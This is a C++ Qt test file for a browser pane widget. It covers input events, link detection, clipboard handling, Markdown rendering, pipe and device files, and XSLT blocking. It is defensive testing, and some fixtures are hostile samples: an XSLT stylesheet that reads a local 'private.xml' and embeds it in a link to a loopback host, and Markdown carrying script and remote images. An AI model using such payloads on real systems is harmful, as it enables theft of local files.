        using W = WebBrowserEx;
        // The pane-level press records its position in twips and sets cancel from cancelFirst.
        // That is how the next test cancels the press.
        connect(&W::UserControlMouseDown,
                [this](QWidget*, QWidget*, short&, short&, float& x, float& y, bool& cancel) {
                    events << QStringLiteral("UserControlMouseDown");
                    lastX = x;
                    lastY = y;
                    cancel = cancelFirst;
                });
        connect(&W::WebBrowserMouseDown,
                [log](short&, short&, float&, float&, bool&) { log("WebBrowserMouseDown")(); });
        connect(&W::WebBrowserMouseDownContextMenu,
                [this](bool onLink, const QString& url, const QString& selected, bool&) {
                    events << QStringLiteral("WebBrowserMouseDownContextMenu");
                    menuOnLink = onLink;
                    menuUrl = url;
                    menuSelection = selected;
                });
        connect(&W::UserControlMouseUp, [log](QWidget*, QWidget*, short&, short&, float&, float&,
                                              bool&) { log("UserControlMouseUp")(); });
        connect(&W::WebBrowserMouseUp,
                [log](short&, short&, float&, float&, bool&) { log("WebBrowserMouseUp")(); });
        connect(&W::WebBrowserMouseUpContextMenu,
                [log](bool, const QString&, const QString&, bool&) {
                    log("WebBrowserMouseUpContextMenu")();
                });
        connect(&W::UserControlMouseMove, [log](QWidget*, QWidget*, short&, short&, float&, float&,
                                                bool&) { log("UserControlMouseMove")(); });
        connect(&W::WebBrowserMouseMove,
                [log](short&, short&, float&, float&, bool&) { log("WebBrowserMouseMove")(); });
        connect(&W::WebBrowserDblClick, [log](bool&) { log("WebBrowserDblClick")(); });
        connect(&W::AddressBarContextMenu, [log](bool&) { log("AddressBarContextMenu")(); });
        connect(&W::WebBrowserKeyDown, [log](short&, short&) { log("WebBrowserKeyDown")(); });
        connect(&W::AddressBarKeyUp, [log](short&, short&) { log("AddressBarKeyUp")(); });
        connect(&W::GoButtonKeyUp, [log](short&, short&) { log("GoButtonKeyUp")(); });
    }
    // A right press may have opened the engine's own menu as a top-level widget. It is closed here
    // so it does not outlive the test.
    void TearDown() override {
        // The engine's own menu, if a right press opened one.
        for (QWidget* w : QApplication::topLevelWidgets())
            if (w->inherits("QMenu"))
                w->close();
        PaneTest::TearDown();
    }
    // The pane is the context object, so the handlers are disconnected when the pane is destroyed.
    template <typename Signal, typename Slot> void connect(Signal signal, Slot slot) {
        QObject::connect(pane_, signal, pane_, slot);
    }
    // A press and release of `button` at `at` in `w`'s coordinates, as the display delivers it.
    void click(QWidget* w, Qt::MouseButton button, QPoint at) {
        QTest::mousePress(w, button, {}, at);
        QTest::mouseRelease(w, button, {}, at);
    }
    // lastX and lastY start at -1, which no real position in twips matches, so an event that never
    // came cannot pass the position checks.
    QWidget* browser = nullptr;
    QStringList events;
    bool cancelFirst = false;
    float lastX = -1, lastY = -1;
    bool menuOnLink = false;
    QString menuUrl, menuSelection;
};

TEST_F(PaneInputTest, ARightPressRaisesItsEventsInOrderUntilCancelled) {
    // The point is 100 by 120 pixels from the pane's corner, mapped into the browser's coordinates
    // for delivery.
    const QPoint at = browser->mapFrom(pane_, QPoint(100, 120));
    struct Case {
        bool cancel;
        QStringList expected;
    } cases[] = {
        {false,
         {"UserControlMouseDown", "WebBrowserMouseDown", "WebBrowserMouseDownContextMenu",
          "UserControlMouseUp", "WebBrowserMouseUp", "WebBrowserMouseUpContextMenu"}},
        {true,
         {"UserControlMouseDown", "UserControlMouseUp", "WebBrowserMouseUp",
          "WebBrowserMouseUpContextMenu"}},
    };
    for (const Case& c : cases) {
        events.clear();
        cancelFirst = c.cancel;
        click(browser, Qt::RightButton, at);
        EXPECT_EQ(events, c.expected) << c.cancel;
        // At 15 twips to a pixel, 100 px is 1500 twips and 120 px is 1800 twips, measured from the
        // pane's corner even though the press went to the browser.
        EXPECT_FLOAT_EQ(lastX, 100 * 15) << c.cancel;
        EXPECT_FLOAT_EQ(lastY, 120 * 15) << c.cancel;
    }
}

TEST_F(PaneInputTest, TheEdgesAndOtherWindowsAreNotThePanes) {
    struct Case {
        const char* what;
        QPoint inPane;
        bool raised;
    } cases[] = {
        {"left edge", {0, 150}, false},
        {"a pixel in", {1, 150}, true},
        {"right edge", {pane_->width(), 150}, false},
        {"a pixel in from the right", {pane_->width() - 1, 150}, true},
    };
    for (const Case& c : cases) {
        events.clear();
        click(browser, Qt::LeftButton, browser->mapFrom(pane_, c.inPane));
        EXPECT_EQ(events.contains(QStringLiteral("UserControlMouseDown")), c.raised) << c.what;
    }
    // Another top-level window of the program, over the pane on the screen.
    QWidget over(nullptr, Qt::Tool | Qt::FramelessWindowHint);
    over.setGeometry(QRect(pane_->mapToGlobal(QPoint(50, 100)), QSize(200, 100)));
    over.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&over));
    events.clear();
    click(&over, Qt::LeftButton, QPoint(20, 20));
    EXPECT_TRUE(events.isEmpty()) << events.join(',').toStdString();
}

TEST_F(PaneInputTest, MovesDoubleClicksAndTheAddressBox) {
    events.clear();
    QTest::mouseMove(browser, browser->mapFrom(pane_, QPoint(120, 140)));
    // The move event may arrive a little later. The wait's result is not checked; the next line
    // requires the pane-level move first, then the browser's.
    vd::waitUntil([&] { return events.contains(QStringLiteral("WebBrowserMouseMove")); }, 2000);
    EXPECT_EQ(events.mid(0, 2), (QStringList{"UserControlMouseMove", "WebBrowserMouseMove"}));
    events.clear();
    QTest::mouseDClick(browser, Qt::LeftButton, {}, browser->mapFrom(pane_, QPoint(120, 140)));
    EXPECT_TRUE(events.contains(QStringLiteral("WebBrowserDblClick")));
    events.clear();
    QLineEdit* edit = pane_->AddressBox()->lineEdit();
    // A right click in the address box raises the pane's down and up events around
    // AddressBarContextMenu, and none of the browser's events.
    click(edit, Qt::RightButton, QPoint(10, 5));
    EXPECT_EQ(events,
              (QStringList{"UserControlMouseDown", "AddressBarContextMenu", "UserControlMouseUp"}));
}

TEST_F(PaneInputTest, KeysOfTheAddressBoxTheGoButtonAndTheDocument) {
    struct Case {
        QWidget* focus;
        QString expected;
    } cases[] = {
        {pane_->AddressBox()->lineEdit(), QStringLiteral("AddressBarKeyUp")},
        {pane_->GoButton(), QStringLiteral("GoButtonKeyUp")},
    };
    for (const Case& c : cases) {
        // Shift alone is pressed so no text is typed. The up event must name the control that has
        // the focus.
        c.focus->setFocus();
        ASSERT_TRUE(vd::waitUntil([&] { return c.focus->hasFocus(); }, 2000));
        events.clear();
        QTest::keyClick(c.focus, Qt::Key_Shift);
        EXPECT_EQ(events, QStringList{c.expected});
    }
    // In the document, with the pointer over it, a key down is the browser's.
    browser->setFocus();
    ASSERT_TRUE(vd::waitUntil([&] { return browser->hasFocus(); }, 2000));
    // A key down counts as the browser's only when the pointer is over it, so the cursor is moved
    // there and the test waits until APIWin finds the browser under it.
    QCursor::setPos(browser->mapToGlobal(QPoint(60, 60)));
    ASSERT_TRUE(vd::waitUntil([&] { return APIWin::WindowFromCursor() == browser; }, 2000));
    events.clear();
    QTest::keyClick(browser, Qt::Key_Shift);
    EXPECT_EQ(events, QStringList{QStringLiteral("WebBrowserKeyDown")});
    // Focus outside the pane: nothing.
    QLineEdit outside(window_.get());
    outside.show();
    outside.setFocus();
    ASSERT_TRUE(vd::waitUntil([&] { return outside.hasFocus(); }, 2000));
    events.clear();
    QTest::keyClick(&outside, Qt::Key_Shift);
    EXPECT_TRUE(events.isEmpty());
}

// The context-menu event carries whether the status text is a link, the link, and the
// selection; the clipboard is left as the user had it.
TEST_F(PaneInputTest, TheContextMenuEventCarriesTheLinkAndTheSelection) {
    // The whole-document copy leaves everything selected, which is the selection the menu event
    // should carry.
    ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument, 10000)); // selects everything
    // QClipboard::setMimeData takes ownership of the data. It holds both a text and a picture, so
    // any change to either by the pane would show.
    QMimeData* held = new QMimeData;
    held->setText(QStringLiteral("the user's text"));
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::red);
    held->setImageData(picture);
    QApplication::clipboard()->setMimeData(held);
    // A link-like status text is what makes the press count as on a link. The event must carry
    // that URL, and ClickedURL must report it.
    pane_->setStatusText(QStringLiteral("https://example.org/"));
    click(browser, Qt::RightButton, browser->mapFrom(pane_, QPoint(100, 120)));
    EXPECT_TRUE(menuOnLink);
    EXPECT_EQ(menuUrl, QStringLiteral("https://example.org/"));
    EXPECT_EQ(pane_->ClickedURL(), QStringLiteral("https://example.org/"));
    EXPECT_TRUE(menuSelection.contains(QStringLiteral("alpha beta gamma delta")))
        << menuSelection.toStdString();
    // Reading the selection for the event must leave the user's clipboard as it was: the same text
    // and still a picture.
    EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("the user's text"));
    EXPECT_TRUE(QApplication::clipboard()->mimeData()->hasImage());
}

TEST(PaneLinks, WhatCountsAsAClickedLink) {
    WebBrowserEx pane;
    struct Case {
        const char* status;
        bool link;
    } cases[] = {
        {"http://example.org", true},
        {"ftp://files", true},
        {"www.example.org", true},
        {"file:///tmp/a", true},
        {"ile ends in file", true},
        {"e;htt", true},
        {"HTTP://EXAMPLE", false},
        {"mailto:a@b", false},
        {"", false},
        {"fi", true},
        {"x", false},
    };
    for (const Case& c : cases) {
        // "before" is set first so each case's status is always a change from the last one.
        pane.setStatusText(QStringLiteral("before"));
        pane.setStatusText(QString::fromLatin1(c.status));
        EXPECT_EQ(pane.IsURLClicked(), c.link) << c.status;
        if (c.link) {
            EXPECT_EQ(pane.ClickedURL(), QString::fromLatin1(c.status)) << c.status;
        }
    }
    // CopyLink copies only a link.
    QApplication::clipboard()->setText(QStringLiteral("kept"));
    // CopyLink copies only a text that counts as a link. The "mailto:" status leaves "kept" on the
    // clipboard, and the web address replaces it.
    pane.setStatusText(QStringLiteral("mailto:a@b"));
    pane.CopyLink();
    EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("kept"));
    pane.setStatusText(QStringLiteral("https://example.org/x"));
    pane.CopyLink();
    EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("https://example.org/x"));
}

} // namespace

namespace {

// The pane answers the document queries for the page it shows.
TEST_F(PaneInputTest, ThePaneAnswersTheDocumentQueries) {
    // After RefreshDocuments the queries describe the words.html page: one document, no frames,
    // its one link with address and text, and no frame under an unknown name.
    pane_->RefreshDocuments();
    ASSERT_EQ(pane_->Documents().size(), 1);
    EXPECT_TRUE(pane_->Documents().front().URL.endsWith(QStringLiteral("words.html")));
    EXPECT_TRUE(pane_->Frames().isEmpty());
    ASSERT_EQ(pane_->Links().size(), 1);
    EXPECT_EQ(pane_->Links().front().href, QStringLiteral("https://example.org/"));
    EXPECT_EQ(pane_->Links().front().text, QStringLiteral("a link"));
    EXPECT_FALSE(pane_->Frame(QStringLiteral("nothing")).has_value());
}

} // namespace

namespace {

// A Markdown file is shown rendered: its headings, lists, tables and text as a page, its local
// pictures from its folder, without the metadata block it opens with; HTML inside it does not
// run and pictures on the network are not fetched. Its address stays the file's.
TEST_F(PaneTest, MarkdownIsShownRenderedAndKeptToItself) {
    vdtest::LocalHttpServer server;
    QImage picture(4, 4, QImage::Format_RGB32);
    picture.fill(Qt::blue);
    ASSERT_TRUE(picture.save(dir_.filePath(QStringLiteral("pic.png"))));
    // The file opens with a metadata block, and three pictures point at the local server: a raw
    // tag, a centred raw tag with alt text and a Markdown picture. A fourth picture is the local
    // pic.png.
    const QString path =
        writeFile(QStringLiteral("notes.md"),
                  QStringLiteral("---\ntitle: Notes\nlayout: default\n---\n"
                                 "# Notes on Ünïcode\n\nSome *soft* words and **strong** ones.\n\n"
                                 "- one\n- two\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n"
                                 "<script>document.title = 'ran';</script>\n\n"
                                 "<img src=\"%1\">\n\n<p align=\"center\"><img src=\"%1\" "
                                 "alt=\"Zstandard\"></p>\n\n![remote](%1)\n\n![local](pic.png)\n")
                      .arg(server.url(QStringLiteral("/pic.png")))
                      .toUtf8());
    pane_->Navigate(path);
    ASSERT_TRUE(waitNewDocument(fileUrl(path)));
    EXPECT_EQ(pane_->LocationURL(), fileUrl(path));
    // The title shown is the file's name, not the title in the metadata block.
    EXPECT_EQ(pane_->LocationTitle(), QStringLiteral("notes.md"));

    // The page in the program's own script world: what it shows, and the local picture loaded.
    EXPECT_EQ(ask(QStringLiteral("document.querySelector('h1').innerText")).toString(),
              QStringLiteral("Notes on Ünïcode"));
    EXPECT_EQ(ask(QStringLiteral("document.querySelectorAll('li').length")).toInt(), 2);
    EXPECT_EQ(ask(QStringLiteral("document.querySelectorAll('td').length")).toInt(), 4);
    // The rendered page must hold no script elements, so the raw script in the file was neither
    // kept nor run.
    EXPECT_EQ(ask(QStringLiteral("document.querySelectorAll('script').length")).toInt(), 0);
    ASSERT_TRUE(vd::waitUntil(
        [&] {
            // The selector finds the local picture either by its alt text or by a src ending in
            // pic.png that does not start with http. Its natural width reaching 4 shows it loaded
            // from the folder.
            return ask(QStringLiteral("(function(){ var i = document.querySelector("
                                      "'img[alt=local], img[src$=\"pic.png\"]:not([src^=http])');"
                                      " return i ? i.naturalWidth : 0; })()"))
                       .toInt() == 4;
        },
        10000));
    // No connection at all reached the server, so none of the three network pictures was fetched.
    EXPECT_EQ(server.connections(), 0) << server.requests().join(u' ').toStdString();
    EXPECT_NE(pane_->LocationTitle(), QStringLiteral("ran"));

    // Its text is what select-all and copy take.
    ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument, 15000));
    const QString text = QApplication::clipboard()->text();
    EXPECT_TRUE(text.startsWith(QStringLiteral("Notes on Ünïcode"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("Some soft words and strong ones.")))
        << text.toStdString();
    // Raw HTML shows (and is read as) what it shows: a picture's alt text, never its address.
    EXPECT_TRUE(text.contains(QStringLiteral("Zstandard"))) << text.toStdString();
    EXPECT_FALSE(text.contains(QStringLiteral("<img"))) << text.toStdString();
    EXPECT_FALSE(text.contains(QStringLiteral("document.title"))) << text.toStdString();
}

} // namespace

namespace vdtest {
namespace {

// Files that are not files: a named pipe nobody writes to, or a link to /dev/zero, under the
// names of documents the pane reads itself (XML, Markdown) or leaves to the engine (text,
// PDF). Each is shown at once as a page that says what it is, with no text to read, and the
// window keeps answering; nothing is read from it.
TEST_F(PaneTest, APipeOrADeviceIsNeverReadAndSaysWhatItIs) {
    const struct {
        const char* name;
        // true makes a named pipe with mkfifo; false makes a symbolic link to /dev/zero. Each is
        // created under a document's name.
        bool pipe; // a pipe, or a link to /dev/zero
        const char* says;
    } cases[] = {
        {"pipe.xml", true, "inode/fifo"},  {"zero.md", false, "inode/chardevice"},
        {"pipe.txt", true, "inode/fifo"},  {"zero.pdf", false, "inode/chardevice"},
        {"pipe.html", true, "inode/fifo"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const QString path = dir_.filePath(QString::fromLatin1(c.name));
        const QByteArray native = QFile::encodeName(path);
        // Both calls return 0 on success, so the ASSERT stops the case when the special file could
        // not be made.
        ASSERT_EQ(c.pipe ? ::mkfifo(native.constData(), 0600)
                         : ::symlink("/dev/zero", native.constData()),
                  0);
        raised_.clear();
        pane_->Navigate(path);
        // Polled rather than waiting for a new document: the case is done once loading has stopped
        // and the location is the special file.
        ASSERT_TRUE(vd::waitUntil(
            [&] { return !pane_->documentLoading() && pane_->LocationURL() == fileUrl(path); },
            kLoadTimeoutMs));
        EXPECT_TRUE(pane_->showsNoText());
        // The body names the file's kind (inode/fifo or inode/chardevice), and there is no text to
        // read from it.
        const QString text = ask(QStringLiteral("document.body.innerText")).toString();
        EXPECT_TRUE(text.contains(QLatin1String(c.says))) << text.toStdString();
        // The window answers at once (a read of the pipe would hold it for good).
        EXPECT_TRUE(pane_->pageAnswers(2000));
    }

    // A local page that frames the pipe, or shows it as a picture, a style sheet or a script:
    // nothing is read either.
    const QString page = writeFile(QStringLiteral("uses-pipe.html"),
                                   "<p>uses a pipe</p><iframe src='pipe.txt'></iframe>"
                                   "<img src='pipe.html'><link rel=stylesheet href='pipe.xml'>"
                                   "<object data='pipe.txt'></object>");
    pane_->Navigate(page);
    ASSERT_TRUE(waitNewDocument(fileUrl(page)));
    EXPECT_TRUE(pane_->pageAnswers(2000));
    // Nobody holds a pipe open, nor waits to: a writer that does not wait finds no reader.
    for (const char* name : {"pipe.xml", "pipe.txt", "pipe.html"}) {
        // Opening a FIFO for writing without waiting fails with ENXIO when nobody has it open for
        // reading. errno is saved at once, before close can change it.
        const int fd = ::open(QFile::encodeName(dir_.filePath(QLatin1String(name))).constData(),
                              O_WRONLY | O_NONBLOCK);
        const int error = errno;
        if (fd >= 0)
            ::close(fd);
        EXPECT_EQ(fd, -1) << name << " has a reader";
        EXPECT_EQ(error, ENXIO) << name;
    }
}

} // namespace
} // namespace vdtest

TEST_F(PaneTest, LocalXmlDocumentsAreNotTransformedByStyleSheetPrograms) {
    // A program that reads a file beside it and writes what it read into a link. What it writes
    // ("TRANSFORMED") is not in its source.
    writeFile(QStringLiteral("private.xml"), "<r>PRIVATEDATA</r>");
    // The program reads a file next to it with document() and writes what it read into the page
    // and into a link. "TRANSFORMED" is split between plain text and xsl:text, so it appears only
    // in a transformed result, never in the source.
    const QByteArray program =
        "<?xml version='1.0'?><xsl:stylesheet version='1.0' "
        "xmlns:xsl='http://www.w3.org/1999/XSL/Transform'><xsl:template match='/'>"
        "<html xmlns='http://www.w3.org/1999/xhtml'><body><p>TRANS<xsl:text>FORMED</xsl:text> "
        "<xsl:value-of "
        "select=\"document('PRIVATE')/r\"/></p><a href=\"http://127.0.0.1:9/?{document('PRIVATE')"
        "/r}\">next</a></body></html></xsl:template></xsl:stylesheet>";
    const QByteArray privateUrl =
        QUrl::fromLocalFile(dir_.filePath(QStringLiteral("private.xml"))).toEncoded();
    writeFile(QStringLiteral("t.xsl"), QByteArray(program).replace("PRIVATE", "private.xml"));
    // The same program as a data URL, with the private file given as an absolute file URL and
    // percent-encoded, except for the characters "/:=' ".
    const QByteArray inData =
        "data:text/xml," +
        QByteArray(program).replace("PRIVATE", privateUrl).toPercentEncoding("/:=' ");
    struct Case {
        const char* name;
        QByteArray body;
    };
    // The instruction appears in an XHTML page, in an RSS feed pointing at the data URL, in an SVG
    // picture, and in a file with no extension where a comment comes before it. Each must count as
    // transformed XML.
    const Case cases[] = {
        {"page.xhtml",
         "<?xml version='1.0'?><?xml-stylesheet type='text/xsl' href='t.xsl'?>"
         "<html xmlns='http://www.w3.org/1999/xhtml'><body><p>OWNTEXT</p></body></html>"},
        {"feed.rss", "<?xml version='1.0'?><?xml-stylesheet type=\"application/xml\" href='" +
                         inData +
                         "'?><rss version='2.0'><channel><title>OWNTEXT</title></channel></rss>"},
        {"picture.svg", "<?xml-stylesheet href='t.xsl' type='text/xsl'?><svg "
                        "xmlns='http://www.w3.org/2000/svg'><text y='20'>OWNTEXT</text></svg>"},
        {"no-ending", "<?xml version='1.0'?><!-- a note --><?xml-stylesheet type='text/xsl' "
                      "href='t.xsl'?><html xmlns='http://www.w3.org/1999/xhtml'><body><p>OWNTEXT"
                      "</p></body></html>"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const QString path = writeFile(QLatin1String(c.name), c.body);
        EXPECT_TRUE(DocumentSchemeHandler::isTransformedXml(QUrl::fromLocalFile(path)));
        pane_->Navigate(path);
        ASSERT_TRUE(waitNewDocument(fileUrl(path)));
        EXPECT_EQ(pane_->LocationURL(), fileUrl(path));
        // Its own words show at once as its source; transformed, they would be gone.
        EXPECT_TRUE(
            vd::waitUntil([&] { return matchesInPage(QStringLiteral("OWNTEXT")) >= 1; }, 5000));
        EXPECT_EQ(matchesInPage(QStringLiteral("TRANSFORMED")), 0);
        EXPECT_EQ(matchesInPage(QStringLiteral("PRIVATEDATA")), 0);
        // Shown as its source text: the instruction and the document's own words.
        EXPECT_GE(matchesInPage(QStringLiteral("xml-stylesheet")), 1);
        EXPECT_GE(matchesInPage(QStringLiteral("OWNTEXT")), 1);
    }

    // In a frame of a local page: not shown at all. The control: an XHTML file with a CSS
    // style sheet is shown, in the frame and on its own.
    const QString plain = writeFile(
        QStringLiteral("plain.xhtml"),
        "<?xml version='1.0'?><?xml-stylesheet type='text/css' href='s.css'?>"
        "<html xmlns='http://www.w3.org/1999/xhtml'><body><p>PLAINXHTML</p></body></html>");
    EXPECT_FALSE(DocumentSchemeHandler::isTransformedXml(QUrl::fromLocalFile(plain)));
    const QString framer =
        writeFile(QStringLiteral("framer.html"),
                  "<html><body><iframe src='plain.xhtml'></iframe><iframe src='page.xhtml'>"
                  "</iframe><object data='picture.svg'></object></body></html>");
    pane_->Navigate(framer);
    ASSERT_TRUE(waitNewDocument(fileUrl(framer)));
    // In frames of a local page the transformed documents are not shown at all, so OWNTEXT must be
    // absent, while the plain XHTML shows once.
    EXPECT_EQ(matchesInPage(QStringLiteral("PLAINXHTML")), 1);
    EXPECT_EQ(matchesInPage(QStringLiteral("TRANSFORMED")), 0);
    EXPECT_EQ(matchesInPage(QStringLiteral("OWNTEXT")), 0);
    pane_->Navigate(plain);
    ASSERT_TRUE(waitNewDocument(fileUrl(plain)));
    EXPECT_EQ(matchesInPage(QStringLiteral("PLAINXHTML")), 1);
    // Opened on its own, the plain file is rendered as a page, so the instruction's text is not
    // visible.
    EXPECT_EQ(matchesInPage(QStringLiteral("xml-stylesheet")), 0)
        << "shown as a page, not as its source";
}

TEST_F(PaneTest, TheAddressBoxFollowsAPageThatGoesBackByItself) {
    vdtest::LocalHttpServer server;
    ASSERT_TRUE(server.isListening());
    const QString local = writeFile(QStringLiteral("local.html"), "<p>the local document</p>");
    pane_->Navigate(local);
    ASSERT_TRUE(waitNewDocument(fileUrl(local)));
    struct Case {
        const char* name;
        QByteArray page;
    };
    // The web page goes back while it loads, and once it has loaded.
    const Case cases[] = {
        {"/back-at-once",
         "<html><head><script>history.back()</script></head><body>web</body></html>"},
        {"/back-later", "<html><body onload='setTimeout(function(){history.back()},50)'>web"
                        "</body></html>"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        server.serve(QLatin1String(c.name), c.page);
        const QUrl web(server.url(QLatin1String(c.name)));
        // The spy is made anew for each case, so its indices start at this case's navigation to
        // the web page.
        QSignalSpy shown(pane_->Document(), &QWebEnginePage::urlChanged);
        // wasShown returns the index of the first urlChanged at or after from that names url, or
        // -1 if there is none.
        auto wasShown = [&](const QUrl& url, qsizetype from) {
            for (qsizetype i = from; i < shown.size(); ++i)
                if (shown.at(i).at(0).toUrl() == url)
                    return i;
            return qsizetype(-1);
        };
        pane_->AddressBox()->setEditText(web.toString());
        pane_->GoButton()->click();
        ASSERT_TRUE(vd::waitUntil([&] { return wasShown(web, 0) >= 0; }, kLoadTimeoutMs));
        // The local file must be shown again after the web page, which is why the search starts at
        // the web page's index. The address box and the location must then name the local file.
        ASSERT_TRUE(vd::waitUntil(
            [&] { return wasShown(QUrl::fromLocalFile(local), wasShown(web, 0)) >= 0; },
            kLoadTimeoutMs));
        EXPECT_EQ(pane_->AddressBox()->currentText(), fileUrl(local));
        EXPECT_EQ(pane_->LocationURL(), fileUrl(local));
    }
}

// Keys typed in the document, as the display delivers them: each is reported once to the
// keyboard listeners, also when the page does not use it and the engine hands it back, and a
// key bound to a shortcut of the window reaches the listeners first, which may swallow it.
TEST_F(PaneInputTest, EachKeyIsReportedOnceAndBeforeTheWindowsShortcuts) {
    vdtest::LocalHttpServer server;
    ASSERT_TRUE(server.isListening());
    // The page counts the keys it sees in its title, so the test knows when the engine is done
    // with one.
    server.serve(QStringLiteral("/keys"),
                 "<html><body><p>keys</p><script>var ups=0;document.addEventListener('keyup',"
                 "function(){document.title='ups '+(++ups);});</script></body></html>");
    pane_->Navigate(server.url(QStringLiteral("/keys")));
    ASSERT_TRUE(waitNewDocument(server.url(QStringLiteral("/keys"))));
    // A page of another site is drawn by a widget of its own, which the pane finds once the
    // previous one is gone.
    ASSERT_TRUE(vd::waitUntil(
        [&] {
            browser = pane_->hWndBrowser();
            return browser && browser == pane_->Webbrowser()->focusProxy();
        },
        kLoadTimeoutMs));
    int shortcutRan = 0;
    QShortcut shortcut(QKeySequence(Qt::Key_F5), window_.get());
    QObject::connect(&shortcut, &QShortcut::activated, [&] { ++shortcutRan; });
    // A listener of the test's own, next to the pane's. Its KeyDown handler sets the code to 0 for
    // the key held in swallow, which is how a listener swallows a key.
    CKeyboardHook listener;
    QStringList seen;
    short swallow = -1; // the key code a listener swallows
    QObject::connect(&listener, &CKeyboardHook::KeyDown, [&](short& code, short&) {
        seen << QStringLiteral("down %1").arg(code);
        if (code == swallow)
            code = 0;
    });
    QObject::connect(&listener, &CKeyboardHook::KeyUp,
                     [&](short& code, short&) { seen << QStringLiteral("up %1").arg(code); });

    browser->setFocus();
    ASSERT_TRUE(vd::waitUntil([&] { return browser->hasFocus(); }, 2000));
    QCursor::setPos(browser->mapToGlobal(QPoint(60, 60)));
    ASSERT_TRUE(vd::waitUntil([&] { return APIWin::WindowFromCursor() == browser; }, 2000));
    // The page takes keys some time after it loaded: Shift is pressed until one arrives.
    const QDeadlineTimer deadline(kLoadTimeoutMs);
    bool ready = false;
    // Shift is sent to the window until the page's title shows a counted release, since the page
    // takes keys only some time after loading.
    while (!ready && !deadline.hasExpired()) {
        QTest::keyClick(window_->windowHandle(), Qt::Key_Shift);
        ready = vd::waitUntil([&] { return pane_->LocationTitle().startsWith("ups "); }, 200);
    }
    ASSERT_TRUE(ready) << "the page never got a key";
    // The count it has reached once no more of those keys are under way.
    int ups = 0;
    // Once the page answers, the Shift presses still under way have been counted. The number after
    // "ups " is the count the following keys continue from.
    ASSERT_TRUE(pane_->pageAnswers(5000));
    ups = pane_->LocationTitle().mid(4).toInt();
    // The page must have seen the key's release, and answered once more after it, before the
    // count is read: the engine hands an unused key back when it is done with it.
    auto typed = [&](Qt::Key key) {
        seen.clear();
        events.clear();
        // Keys go to the window's QWindow, so they take the whole path the display's keys take
        // through the window, not a shortcut straight to one widget.
        QTest::keyClick(window_->windowHandle(), key);
        const QString title = QStringLiteral("ups %1").arg(++ups);
        // The title must reach exactly the next count. The two answers that follow give the engine
        // time to hand an unused key back, which must not produce a second report.
        EXPECT_TRUE(vd::waitUntil([&] { return pane_->LocationTitle() == title; }, 5000))
            << "the page did not get the key";
        EXPECT_TRUE(pane_->pageAnswers(5000));
        EXPECT_TRUE(pane_->pageAnswers(5000));
    };
    const struct {
        Qt::Key key;
        int code;
    } keys[] = {{Qt::Key_X, 0x58}, {Qt::Key_F2, 0x71}, {Qt::Key_Down, 0x28}};
    for (const auto& k : keys) {
        SCOPED_TRACE(k.code);
        typed(k.key);
        EXPECT_EQ(seen, (QStringList{QStringLiteral("down %1").arg(k.code),
                                     QStringLiteral("up %1").arg(k.code)}));
        EXPECT_EQ(events.count(QStringLiteral("WebBrowserKeyDown")), 1)
            << events.join(',').toStdString();
    }

    // F5 is the window's shortcut: the listeners see it first, then the shortcut runs once.
    typed(Qt::Key_F5);
    // F5 is reported as 116 to the listener, once down and once up, before the window's shortcut
    // runs once.
    EXPECT_EQ(seen, (QStringList{QStringLiteral("down 116"), QStringLiteral("up 116")}));
    EXPECT_EQ(shortcutRan, 1);
    // A listener that swallows it keeps the shortcut from running.
    swallow = 0x74;
    seen.clear();
    QTest::keyClick(window_->windowHandle(), Qt::Key_F5);
    EXPECT_EQ(seen, (QStringList{QStringLiteral("down 116"), QStringLiteral("up 116")}));
    EXPECT_EQ(shortcutRan, 1);
}
